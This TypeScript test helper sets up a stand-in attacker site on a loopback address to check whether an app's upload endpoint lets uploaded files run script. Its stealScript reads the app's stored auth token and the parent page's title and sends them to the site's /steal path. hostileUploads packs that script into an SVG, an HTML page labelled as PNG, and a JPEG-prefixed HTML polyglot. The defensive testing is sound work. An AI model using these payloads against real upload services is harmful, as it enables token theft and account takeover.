/*
 * A second origin beside the app's, for pages that try to break into it: an outside site on
 * another loopback address (127.0.0.2, on a port the system gives), and the files an attacker
 * uploads to the app's server, whose script calls home to this site's /steal.
 */
import { after, before } from 'node:test';
import { createServer, type Server } from 'node:http';
import type { BrowserContext, Page } from 'playwright-core';
import { STORED_TOKEN_SLOT } from '../../src/platform/storage-keys';

export const TOKEN_KEY: string = STORED_TOKEN_SLOT;

export interface HostileOrigin {
  /** "http://127.0.0.2:port/" */
  url: string;
  /** Every /steal request this site has had: proof that script ran where it read something. */
  steals: string[];
  /** Pages served by path ("frame.html" → its HTML). */
  pages: Map<string, string>;
}

/**
 * What every uploaded payload runs: reads the token of its own origin and of its parent and the
 * parent's title, and sends whatever it could read to the outside site.
 */
export function stealScript(site: string): string {
  return [
    'var got = [];',
    `try { got.push(localStorage.getItem(${JSON.stringify(TOKEN_KEY)})); } catch (e) {}`,
    `try { got.push(parent.localStorage.getItem(${JSON.stringify(TOKEN_KEY)})); } catch (e) {}`,
    'try { got.push(parent.document.title); } catch (e) {}',
    `new Image().src = ${JSON.stringify(`${site}steal?`)} + encodeURIComponent(got.join("|"));`,
  ].join('\n');
}

/** Starts the outside site for the file's tests and stops it after them. */
export function useHostileOrigin(): HostileOrigin {
  const site: HostileOrigin = { url: '', steals: [], pages: new Map() };
  let server: Server;
  before(async () => {
    server = createServer((req, res) => {
      const path = (req.url ?? '/').replace(/^\/+/, '').replace(/[?#].*$/, '');
      if (path === 'steal') site.steals.push(req.url ?? '');
      const page = site.pages.get(path);
      if (page !== undefined) {
        res.writeHead(200, { 'content-type': 'text/html; charset=utf-8' });
        return res.end(page);
      }
      res.writeHead(path.endsWith('.pdf') ? 200 : 404, { 'content-type': 'text/plain' });
      return res.end(path);
    });
    await new Promise<void>((resolve, reject) => {
      server.once('error', reject);
      server.listen(0, '127.0.0.2', () => resolve());
    });
    const address = server.address();
    const port = typeof address === 'object' && address ? address.port : 0;
    site.url = `http://127.0.0.2:${port}/`;
  });
  after(() => new Promise<void>((resolve) => server.close(() => resolve())));
  return site;
}

/** Every /steal request any page of `context` sends, seen from the browser. */
export function watchSteals(context: BrowserContext): string[] {
  const seen: string[] = [];
  context.on('request', (r) => {
    if (/\/steal\b/.test(r.url())) seen.push(r.url());
  });
  return seen;
}

/** What the app's own token reads as from `page`'s document: null where it cannot be read. */
export function readsToken(page: Page): Promise<string | null> {
  return page.evaluate((key) => {
    try {
      return localStorage.getItem(key);
    } catch {
      return null;
    }
  }, TOKEN_KEY);
}

/** Uploads one file as anyone may: no token, the name and the part's type as given. */
export async function upload(
  server: string,
  name: string,
  type: string,
  data: Buffer | string,
): Promise<{ returnCode?: string; data?: { url: string }[] | null }> {
  const form = new FormData();
  const bytes = typeof data === 'string' ? data : new Uint8Array(data);
  form.append('files', new Blob([bytes], { type }), name);
  const res = await fetch(`${server}upload/api/file`, {
    method: 'POST',
    body: form,
    headers: {
      spaceuri: 'VAZIDA',
      appid: 'app_android',
      tenantcode: 'operation',
      authorization: 'Bearer ',
    },
  });
  return (await res.json()) as { returnCode?: string; data?: { url: string }[] | null };
}

/** The three files an attacker sends: each would run `stealScript` if a browser ran it. */
export function hostileUploads(
  site: string,
): { label: string; name: string; type: string; data: Buffer }[] {
  const script = stealScript(site);
  // JPEG's first bytes, then a page: it passes a check of the first bytes.
  const jpegStart = Buffer.from([0xff, 0xd8, 0xff, 0xe0, 0x00, 0x10, 0x4a, 0x46, 0x49, 0x46, 0x00]);
  return [
    {
      label: 'an SVG',
      name: '.svg',
      type: 'image/svg+xml',
      data: Buffer.from(
        `<svg xmlns="http://www.w3.org/2000/svg" width="10" height="10"><script>${script}</script></svg>`,
      ),
    },
    {
      label: 'a page sent as a picture',
      name: '.png',
      type: 'image/png',
      data: Buffer.from(`<!DOCTYPE html><html><body><script>${script}</script></body></html>`),
    },
    {
      label: 'a page behind JPEG bytes',
      name: '.html',
      type: 'text/html',
      data: Buffer.concat([
        jpegStart,
        Buffer.from(`<html><body><script>${script}</script></body></html>`),
      ]),
    },
  ];
}

/** Uploads the attacker's files: the addresses of those the server kept, then the app's own page. */
export async function keptTargets(server: string, site: string): Promise<string[]> {
  const kept: string[] = [];
  for (const file of hostileUploads(site)) {
    const url = (await upload(server, file.name, file.type, file.data)).data?.[0]?.url;
    if (url) kept.push(url);
  }
  return [...kept, `${server}index.html`];
}
